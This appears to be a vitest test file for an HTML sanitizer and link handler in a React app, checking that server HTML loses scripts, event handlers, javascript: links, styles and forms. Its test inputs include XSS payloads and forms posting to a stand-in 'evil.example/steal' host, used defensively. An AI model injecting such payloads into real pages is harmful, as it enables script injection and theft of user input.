/*
 * Checks server HTML in two steps: first the string that `sanitizeHtml` returns, then what clicks
 * do in a rendered `HtmlContent`. The click tests swap the backend of the shared `Links` for one
 * that records addresses, so nothing is really opened and `opened` holds what got through.
 */
import { fireEvent, render, screen } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { Links } from '../../core/platform/links';
import { HtmlContent, sanitizeHtml } from './html_content';

describe('server HTML put into the page', () => {
  it.each([
    ['a script', '<p>a</p><script>window.hacked = 1</script>', '<p>a</p>'],
    ['an event handler', '<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['a script address', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a style sheet that would restyle the app', '<style>body{display:none}</style><b>b</b>', '<b>b</b>'],
  ])('loses %s', (_label, html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe);
  });

  // Forbidden tags go, but the text and allowed elements inside them stay: the form leaves its
  // paragraph and the button its word. An input has no content, so only the space before it
  // remains.
  it.each([
    [
      'a form that posts away',
      '<form action="https://evil.example/steal" method="post"><p>نام</p></form>',
      '<p>نام</p>',
    ],
    ['a field', '<p>کد <input name="code" value="1"></p>', '<p>کد </p>'],
    [
      "a button that submits the app's own form",
      '<button form="login" formaction="https://evil.example">ورود</button>',
      'ورود',
    ],
  ])('loses %s', (_label, html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe);
  });

  it('keeps text, inline styles, pictures and web links', () => {
    // The result is compared with the input itself, so this markup must already be written the way
    // the browser serialises it.
    const html =
      '<p style="color: red">متن <a href="https://shop.example/a">پیوند</a></p><img src="https://x/y.png">';
    expect(sanitizeHtml(html)).toBe(html);
  });
});

describe('links in server HTML', () => {
  let opened: string[];
  beforeEach(() => {
    opened = [];
    // The comma expression records the address and then gives `true`, as `push` itself would
    // return the new length.
    Links.useBackend({ openApp: async (url) => (opened.push(url), true), openInApp: async () => false });
  });
  afterEach(() => {
    // `Links` is shared, so a recorder left in place would carry over into later tests.
    Links.useBackend(null);
    vi.restoreAllMocks();
  });

  it('open outside the app through the link layer, and script addresses never run', () => {
    render(
      <HtmlContent html='<a href="https://shop.example/a"><b>یک</b></a> <a href="tel:021123">دو</a> <a href="javascript:window.hacked=1">سه</a> <a href="#top">چهار</a>' />,
    );
    // The click lands on the `<b>`, so this passes only because the handler looks up to the
    // enclosing link with `closest`.
    fireEvent.click(screen.getByText('یک'));
    fireEvent.click(screen.getByText('دو'));
    // Sanitizing has removed this link's `href`, so the handler stops at the missing address; the
    // `#top` link stops at the check for a leading `#`.
    fireEvent.click(screen.getByText('سه'));
    fireEvent.click(screen.getByText('چهار'));
    expect(opened).toEqual(['https://shop.example/a', 'tel:021123']);
    expect((window as { hacked?: number }).hacked).toBeUndefined();
  });

  it('of an image map open through the link layer too, and a form in the page is gone', () => {
    const page =
      '<img src="/api/file/get-file/11" usemap="#m" alt="نقشه"><map name="m">' +
      '<area shape="rect" coords="0,0,50,50" href="https://shop.example/branch" alt="شعبه">' +
      '<area shape="rect" coords="50,0,99,50" href="javascript:window.hacked=1" alt="بد"></map>' +
      '<form action="https://evil.example/steal"><input name="q"><button>بفرست</button></form>';
    render(<HtmlContent html={page} />);
    const box = screen.getByTestId('html-content');
    const areas = box.querySelectorAll('area');
    expect(areas).toHaveLength(2);
    areas.forEach((area) => {
      // It must bubble to reach React's listener, and be cancelable, or `preventDefault` would
      // leave `defaultPrevented` false.
      const click = new MouseEvent('click', { bubbles: true, cancelable: true });
      area.dispatchEvent(click);
      // This holds for the second area too, though its address is gone: the default is prevented
      // before the `href` is read.
      expect(click.defaultPrevented).toBe(true);
    });
    expect(opened).toEqual(['https://shop.example/branch']);
    expect(box.querySelector('form, input, button')).toBeNull();
    expect((window as { hacked?: number }).hacked).toBeUndefined();
  });
});
